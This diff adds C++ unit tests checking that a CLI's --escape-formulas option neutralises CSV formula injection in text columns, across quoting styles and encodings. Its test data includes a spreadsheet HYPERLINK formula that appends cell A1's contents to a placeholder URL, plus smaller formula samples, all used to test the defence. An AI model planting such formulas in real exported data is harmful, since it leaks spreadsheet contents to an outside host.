@@ -569,6 +569,71 @@ TEST_F(CliTest, NamesOutsideTheSystemsEncodingKeepATextOfTheirOwn) {
       << unreadable.Err;
 }
 
+// Texts that a spreadsheet would run, in every text column, with and without --escape-formulas.
+TEST_F(CliTest, EscapeFormulasGuardsEveryTextColumnAndNothingElse) {
+  const std::string failed(FailedCp932);
+  struct Case {
+    const char* name;
+    std::string chara, trap, item, file;
+    std::vector<std::string> options;
+    std::string plain, escaped; // the line without and with --escape-formulas
+  };
+  const std::string hyperlink = "=HYPERLINK(\"http://x?\"&A1,\"click\")";
+  const Case cases[] = {
+      {"character name", hyperlink, "Dart", "Key", "rep_1.html", {},
+       "\"rep_1.html\",\"=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\",7,15,4,30,3,\"Dart\",85,\"" + failed +
+           "\",\"Key\"\r\n",
+       "\"rep_1.html\",\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\",7,15,4,30,3,\"Dart\",85,\"" + failed +
+           "\",\"Key\"\r\n"},
+      {"trap", "Alice", "+1", "Key", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"+1\",85,\"" + failed + "\",\"Key\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"'+1\",85,\"" + failed + "\",\"Key\"\r\n"},
+      {"item", "Alice", "Dart", "@SUM(A1)", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"@SUM(A1)\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"'@SUM(A1)\"\r\n"},
+      {"item after a tab", "Alice", "Dart", "\tx", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"\tx\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"'\tx\"\r\n"},
+      {"character name, single quotes", "-1", "Dart", "Key", "rep_1.html", {"--quote", "single"},
+       "'rep_1.html','-1',7,15,4,30,3,'Dart',85,'" + failed + "','Key'\r\n",
+       "'rep_1.html','''-1',7,15,4,30,3,'Dart',85,'" + failed + "','Key'\r\n"},
+      {"trap, bare, UTF-8", "Alice", "=1+1", "Key", "rep_1.html", {"--quote", "none", "--encoding", "utf-8"},
+       "rep_1.html,Alice,7,15,4,30,3,=1+1,85," + std::string(FailedUtf8) + ",Key\r\n",
+       "rep_1.html,Alice,7,15,4,30,3,'=1+1,85," + std::string(FailedUtf8) + ",Key\r\n"},
+      // A file name starts with "rep_": a sign later in it is left alone.
+      {"file name", "Alice", "Dart", "Key", "rep_=1+@-.html", {},
+       "\"rep_=1+@-.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"Key\"\r\n",
+       "\"rep_=1+@-.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"Key\"\r\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove_all(Results);
+    fs::create_directory(Results);
+    WriteFile(Results / c.file, ResultFileOf(c.chara, c.trap, c.item));
+    for (const bool escape : {false, true}) {
+      SCOPED_TRACE(escape ? "escaped" : "as it is");
+      std::vector<std::string> options = c.options;
+      if (escape) options.push_back("--escape-formulas");
+      const TCliResult result = RunOnResults(options);
+      ASSERT_EQ(result.Status, 0) << result.Err;
+      EXPECT_EQ(ReadFile(Output), escape ? c.escaped : c.plain);
+    }
+  }
+}
+
+TEST_F(CliTest, EscapeFormulasLeavesTheHeaderAndTheExamplesAsTheyAre) {
+  WriteFile(Results / "rep_1.html", ResultFile);
+  const TCliResult plain = RunOnResults({"--header", "--date"});
+  ASSERT_EQ(plain.Status, 0) << plain.Err;
+  const std::string expected = ReadFile(Output);
+  const TCliResult escaped = RunOnResults({"--header", "--date", "--escape-formulas"});
+  ASSERT_EQ(escaped.Status, 0) << escaped.Err;
+  EXPECT_EQ(ReadFile(Output), expected);
+  const TCliResult examples = Run({"--escape-formulas", BRELM_EXAMPLES_DIR "/results", Output.string()});
+  ASSERT_EQ(examples.Status, 0) << examples.Err;
+  EXPECT_EQ(ReadFile(Output), ReadFile(BRELM_EXAMPLES_DIR "/expected.csv"));
+}
+
 TEST_F(CliTest, SummaryThatCannotBeWrittenFailsTheRun) {
   if (!fs::exists("/dev/full")) GTEST_SKIP() << "no /dev/full";
   WriteFile(Results / "rep_1.html", ResultFile);
